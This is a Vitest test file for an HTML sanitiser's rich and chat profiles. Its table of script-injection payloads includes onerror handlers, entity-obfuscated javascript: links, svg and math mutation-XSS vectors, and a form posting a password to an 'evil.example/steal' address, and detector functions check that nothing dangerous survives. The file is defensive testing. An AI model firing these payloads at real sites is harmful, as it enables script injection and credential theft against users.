/*
 * Feeds hostile and ordinary markup through both sanitising profiles and judges most of the output
 * by parsing it again. One table of injections runs against the rich and the chat profile, each
 * with its own finder of leftovers that must come back empty. Further groups pin down what has to
 * survive, then the link, image and style rules on their own. The last group takes the DOM patches
 * away to show that a badly cleaned result is refused, and puts them back afterwards.
 */
import { afterEach, describe, expect, it, vi } from 'vitest'
import {
  ALLOWED_TAGS,
  CHAT_TAGS,
  filterStyle,
  isChatImageSource,
  isSafeImageSource,
  isSafeLink,
  sanitizeHtml,
} from './sanitizeHtml'
import { installStandardDom, restoreDom } from './sanitizeHtml.testEnv'

// Runs at module load, so the patches are in place before a test makes the first purifier, which
// the module then caches per profile.
installStandardDom()

/**
 * rel and target belong here although the sanitiser's own attribute list lacks them: its link hook
 * adds them after filtering. class, id and name are absent, so dangers reports them.
 */
const KEPT_ATTRIBUTES = new Set([
  'href',
  'src',
  'alt',
  'title',
  'width',
  'height',
  'colspan',
  'rowspan',
  'align',
  'style',
  'rel',
  'target',
])

/**
 * A template's content is inert by the DOM standard, so parsing hostile output here does not run
 * it. The list is flat and in document order, which the tests that take only the first element
 * rely on.
 */
function parse(html: string): Element[] {
  const template = document.createElement('template')
  template.innerHTML = html
  return [...template.content.querySelectorAll('*')]
}

/** Everything in the output that could run, load a page or reach outside the text. */
function dangers(html: string): string[] {
  // Entries spell out the element or attribute that survived, so a failed comparison with the
  // empty list shows what got through.
  const found: string[] = []
  for (const el of parse(html)) {
    const tag = el.tagName.toLowerCase()
    if (!ALLOWED_TAGS.includes(tag)) found.push(`<${tag}>`)
    for (const { name, value } of [...el.attributes]) {
      if (!KEPT_ATTRIBUTES.has(name)) found.push(`${tag}[${name}]`)
      // Payloads mark themselves with alert, so finding it in a value means part of one survived,
      // even inside an allowed attribute.
      if (/alert|__x/i.test(value)) found.push(`${tag}[${name}=${value}]`)
      if (name === 'href' && !/^(https?:|mailto:|tel:)/i.test(value)) found.push(`${tag}[href=${value}]`)
      // Only a src that starts with a scheme is judged. "x" has none and passes as a relative
      // path, while "data:image/svg+xml;base64,..." has one, misses the raster list and is
      // reported.
      if (
        name === 'src' &&
        /^\s*[a-z][a-z0-9+.-]*:/i.test(value) &&
        !/^(https?:|data:image\/(png|gif|jpe?g|webp|bmp);base64,)/i.test(value)
      ) {
        found.push(`${tag}[src=${value}]`)
      }
      if (name === 'style' && /position|url\(|expression|z-index|behavior|@import/i.test(value))
        found.push(`${tag}[style=${value}]`)
    }
  }
  return found
}

/**
 * Each row is a label, used as the test name, and the markup. No output is given because harmless
 * remains are fine: the "javascript: link" row may leave <a>x</a> in the rich profile and just x
 * in the chat. A new row is picked up by both profiles.
 */
const INJECTIONS: Array<[string, string]> = [
  ['script element', '<p>正文</p><script>alert(1)</script>'],
  ['script with a src', '<script src="https://evil.example/x.js"></script>'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror with quotes and a slash', '<img/src="x"/onerror="alert(1)">'],
  ['img with a javascript src', '<img src="javascript:alert(1)">'],
  ['img with an svg data src', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['svg onload', '<svg onload=alert(1)><circle r="1"/></svg>'],
  ['svg with a script inside', '<svg><script>alert(1)</script></svg>'],
  [
    'svg animate setting href',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>',
  ],
  ['javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['mixed-case scheme', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['decimal entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
  [
    'hex entities without semicolons',
    '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>',
  ],
  ['padded entity colon', '<a href="javascript&#0000058;alert(1)">x</a>'],
  ['named entity colon', '<a href="javascript&colon;alert(1)">x</a>'],
  ['tab inside the scheme', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['newline inside the scheme', '<a href="jav&#x0A;ascript:alert(1)">x</a>'],
  ['leading spaces and control characters', '<a href=" &#x01; javascript:alert(1)">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['object and embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
  [
    'form with action',
    '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">提交</button></form>',
  ],
  ['style element', '<style>body{display:none}</style><p>正文</p>'],
  [
    'style breaking out of the box',
    '<p style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">覆盖</p>',
  ],
  ['style loading a url', '<p style="background:url(javascript:alert(1))">x</p>'],
  ['style expression', '<p style="width: expression(alert(1))">x</p>'],
  ['link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['base href', '<base href="https://evil.example/">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['event handlers on allowed tags', '<p onclick="alert(1)" onmouseover=alert(1)>hi</p>'],
  ['details ontoggle', '<details open ontoggle=alert(1)>x</details>'],
  ['autofocus input', '<input autofocus onfocus=alert(1)>'],
  ['video source onerror', '<video><source onerror="alert(1)"></video>'],
  ['template content', '<template><img src=x onerror=alert(1)></template>'],
  ['noscript title mXSS', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['svg style mXSS', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['math mglyph style mXSS', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['nested form math mXSS', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  [
    'math annotation-xml mXSS',
    '<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert(1)></style></annotation-xml></math>',
  ],
  ['comment breaking out', '<!--><img src=x onerror=alert(1)>-->'],
  ['unclosed attribute quote', '<img src="x" alt="a onerror=alert(1)'],
  ['dom clobbering', '<img name="cookie" id="x"><form name="getElementById"></form>'],
  ['custom element with a handler', '<x-widget onclick="alert(1)">x</x-widget>'],
]

describe('sanitizeHtml against script injection', () => {
  it.each(INJECTIONS)('%s leaves nothing that runs', (_label, html) => {
    const out = sanitizeHtml(html)
    expect(dangers(out)).toEqual([])
    // text is escaped on the way out, so a raw "<tag" here would be a real element
    expect(out).not.toMatch(/<(script|iframe|style|form|base|meta|svg|math|link|object|embed|input|template)/i)
    // cleaning the result again changes nothing, so the markup does not re-form on a second parse
    expect(sanitizeHtml(out)).toBe(out)
  })

  it('keeps the text around removed elements but not the text of scripts and style sheets', () => {
    const out = sanitizeHtml(
      '<form><p>请填写</p></form><script>alert(1)</script><style>p{}</style><x-tag>自定义</x-tag>',
    )
    // form and x-tag are not allowed, but their children move up into their place, so the
    // paragraph survives as an element and 自定义 as bare text.
    expect(out).toBe('<p>请填写</p>自定义')
  })

  // These return before a purifier is made. A number is not converted: 42 gives the empty text,
  // not "42".
  it.each([null, undefined, 42, {}, ''])('gives the empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('the chat profile', () => {
  /** Anything outside the chat's allow-list: only div.tttt, br and http(s) or app images are left. */
  function chatDangers(html: string): string[] {
    const found: string[] = []
    for (const el of parse(html)) {
      const tag = el.tagName.toLowerCase()
      if (!CHAT_TAGS.includes(tag)) found.push(`<${tag}>`)
      for (const { name, value } of [...el.attributes]) {
        // The class has to equal tttt exactly, as in the sanitiser; a list of classes that
        // contains it is reported.
        if (name === 'class' && tag === 'div' && value === 'tttt') continue
        if (name === 'src' && tag === 'img' && /^(https?:\/\/|\/static\/)/i.test(value)) continue
        // Unlike dangers, this has no list of harmless attributes: alt, width or style on an
        // allowed tag counts as a leftover too.
        found.push(`${tag}[${name}=${value}]`)
      }
    }
    return found
  }

  it.each(INJECTIONS)('%s leaves nothing that runs', (_label, html) => {
    const out = sanitizeHtml(html, 'chat')
    expect(chatDangers(out)).toEqual([])
    expect(sanitizeHtml(out, 'chat')).toBe(out)
  })

  it("keeps the composer's text block, line breaks and emoji pictures", () => {
    const html =
      '<div class="tttt">明天见<br><img src="https://emoji.example/100.gif"><img src="/static/emoji/113.gif"></div>'
    // Comparing with the input itself shows that the class and both kinds of image source come
    // through unchanged.
    expect(sanitizeHtml(html, 'chat')).toBe(html)
  })

  // Each row holds a label, the input and the exact output. "popup tttt" is not the one accepted
  // class, so the div stays without it. "/static/../../x.gif" fits the app image pattern but is
  // refused for its "..", leaving a bare img. Escaped markup has to stay escaped, or the text
  // would turn into elements.
  it.each([
    ['a link', '<div class="tttt"><a href="https://evil.example">点我</a></div>', '<div class="tttt">点我</div>'],
    ['another class', '<div class="popup tttt">x</div>', '<div>x</div>'],
    ['a styled text', '<div class="tttt"><p style="font-size:90px">大</p></div>', '<div class="tttt">大</div>'],
    ['an inline image', '<img src="data:image/png;base64,AAAA">', '<img>'],
    ['a climb out of the app images', '<img src="/static/../../x.gif">', '<img>'],
    [
      'escaped markup the composer sent',
      '<div class="tttt">&lt;b&gt;收到&lt;/b&gt;</div>',
      '<div class="tttt">&lt;b&gt;收到&lt;/b&gt;</div>',
    ],
  ])('cuts %s down to text', (_what, html, out) => {
    expect(sanitizeHtml(html, 'chat')).toBe(out)
  })

  // The chat rule wants either an app path under /static/ or an explicit http(s) scheme.
  // "//evil.example/x.gif" has neither, so it is refused, although isSafeImageSource accepts
  // sources without a scheme.
  it.each([
    ['https://emoji.example/a.gif', true],
    ['http://127.0.0.1:8787/sandbox-img/emoji/100.gif', true],
    ['/static/emoji/100.gif', true],
    ['/static/../secret', false],
    ['javascript:alert(1)', false],
    ['data:image/png;base64,AAAA', false],
    ['//evil.example/x.gif', false],
  ])('an image from %s is kept: %s', (src, kept) => {
    expect(isChatImageSource(src)).toBe(kept)
  })
})

describe('sanitizeHtml keeps what pages need', () => {
  it('keeps formatting, lists, tables, quotes and images', () => {
    const html =
      '<h1>标题</h1><h6>小标题</h6><p>普通<strong>加粗</strong><em>斜体</em><b>粗</b><i>斜</i><u>下划线</u><span>片段</span><br></p>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol><blockquote>引用</blockquote>' +
      '<table><thead><tr><th colspan="2">表头</th></tr></thead><tbody><tr><td rowspan="1">甲</td><td>乙</td></tr></tbody></table>' +
      '<img src="https://cdn.example/a.png" alt="图片" width="300"><img src="/static/emoji/1.png"><img src="data:image/png;base64,iVBORw0KGgo=">'
    const out = sanitizeHtml(html)
    const tags = parse(out).map((el) => el.tagName.toLowerCase())
    for (const tag of [
      'h1',
      'h6',
      'p',
      'strong',
      'em',
      'b',
      'i',
      'u',
      'span',
      'br',
      'ul',
      'ol',
      'li',
      'blockquote',
      'table',
      'thead',
      'tbody',
      'tr',
      'th',
      'td',
    ]) {
      // The second argument is the failure message, so a missing tag is named.
      expect(tags, tag).toContain(tag)
    }
    // getAttribute gives the address as written, where the src property would resolve the relative
    // one against the page.
    expect(
      parse(out)
        .filter((el) => el.tagName === 'IMG')
        .map((el) => el.getAttribute('src')),
    ).toEqual(['https://cdn.example/a.png', '/static/emoji/1.png', 'data:image/png;base64,iVBORw0KGgo='])
    expect(out).toContain('alt="图片"')
    expect(out).toContain('colspan="2"')
  })

  it.each([
    ['https', 'https://lanshu.example/help', '_blank'],
    ['http', 'http://lanshu.example/help', '_blank'],
    ['mailto', 'mailto:service@lanshu.example', null],
    ['tel', 'tel:4008001234', null],
  ])('keeps a %s link and opens it safely', (_label, href, target) => {
    // The link arrives with its own target and rel, which must not survive. The hook sets rel on
    // every link that keeps its href, but target only for http and https, so mailto and tel read
    // null.
    const [a] = parse(sanitizeHtml(`<a href="${href}" target="_self" rel="opener">链接</a>`))
    expect(a.getAttribute('href')).toBe(href)
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    expect(a.getAttribute('target')).toBe(target)
  })

  // A link needs an explicit scheme from the allowed four. The first three rows have none and lose
  // their href in the link hook; ftp already fails the purifier's URI pattern. Without an href the
  // hook adds no rel or target, hence the bare <a>.
  it.each([['/pages/tabBar/home/home'], ['#top'], ['//evil.example/x'], ['ftp://files.example/a']])(
    'drops the href %s but keeps the link text',
    (href) => {
      const out = sanitizeHtml(`<a href="${href}">文字</a>`)
      expect(out).toBe('<a>文字</a>')
    },
  )

  it('keeps harmless inline styles and drops the rest of the declaration list', () => {
    const [p] = parse(
      sanitizeHtml(
        '<p style="color: rgb(255, 32, 32); position: absolute; text-align:center; margin-top:-200px; font-size:14px">x</p>',
      ),
    )
    // position is not an allowed property; margin-top is, but its negative length is refused. The
    // rest keep their order and are rejoined as "property: value", which is why text-align gains a
    // space.
    expect(p.getAttribute('style')).toBe('color: rgb(255, 32, 32); text-align: center; font-size: 14px')
  })
})

describe('the URL and style rules', () => {
  it.each([
    ['https://a.example', true],
    ['HTTPS://a.example', true],
    ['mailto:a@b.example', true],
    ['tel:10086', true],
    ['javascript:alert(1)', false],
    ['java\u0000script:alert(1)', false],
    ['\u3000javascript:alert(1)', false],
    ['data:text/html,x', false],
    ['relative/path', false],
  ])('isSafeLink(%j) is %s', (href, safe) => {
    expect(isSafeLink(href)).toBe(safe)
  })

  // Here a missing scheme is accepted, the opposite of isSafeLink, but an empty source is not.
  // Inline data must be base64 of a listed raster type, which rules out svg.
  it.each([
    ['https://cdn.example/a.jpg', true],
    ['/static/a.png', true],
    ['images/a.png', true],
    ['data:image/jpeg;base64,/9j/4AAQ', true],
    ['data:image/svg+xml;base64,PHN2Zz4=', false],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['javascript:alert(1)', false],
    [' JaVaScRiPt:alert(1)', false],
    ['', false],
  ])('isSafeImageSource(%j) is %s', (src, safe) => {
    expect(isSafeImageSource(src)).toBe(safe)
  })

  // Property names are lower-cased while values keep their case, so Red stays Red. A colour
  // function is swapped for "0" before the character check, which would otherwise refuse its
  // brackets; url(x) gets no such swap and is dropped. "!" and the backslash are outside the
  // permitted characters.
  it.each([
    ['color:#ff2020', 'color: #ff2020'],
    ['COLOR: Red; Font-Weight: bold', 'color: Red; font-weight: bold'],
    ['background-color: rgba(0, 0, 0, .5)', 'background-color: rgba(0, 0, 0, .5)'],
    ['display:none; visibility:hidden', ''],
    ['color: red !important', ''],
    ['font-family: "x"; color: \\72 ed', ''],
    ['margin: 0 -10px', ''],
    ['text-indent: 2em', 'text-indent: 2em'],
    ['background-color: url(x)', ''],
  ])('filterStyle(%j) gives %j', (style, kept) => {
    expect(filterStyle(style)).toBe(kept)
  })
})

describe('a DOM that mis-serves DOMPurify', () => {
  // Puts the patches back even when the test fails; the call does nothing if they are still
  // installed.
  afterEach(() => installStandardDom())

  it('lets nothing through when the cleaned result fails the check', async () => {
    // with happy-dom's own DOM, DOMPurify skips everything after its first removal and would pass the script
    restoreDom()
    // The module imported above may already hold a purifier built on the patched DOM. Clearing the
    // registry makes the next import a new instance with an empty cache, whose purifier is created
    // on the restored DOM.
    vi.resetModules()
    const fresh = await import('./sanitizeHtml')
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined)
    // The whole text is refused, not trimmed: even the harmless bold part is lost.
    expect(fresh.sanitizeHtml('<b>正文</b><script>alert(1)</script><img src=x onerror=alert(1)>')).toBe('')
    // The early returns for empty input or a missing DOM are silent, so one warning proves that
    // the final check refused the result.
    expect(warn).toHaveBeenCalledOnce()
  })
})
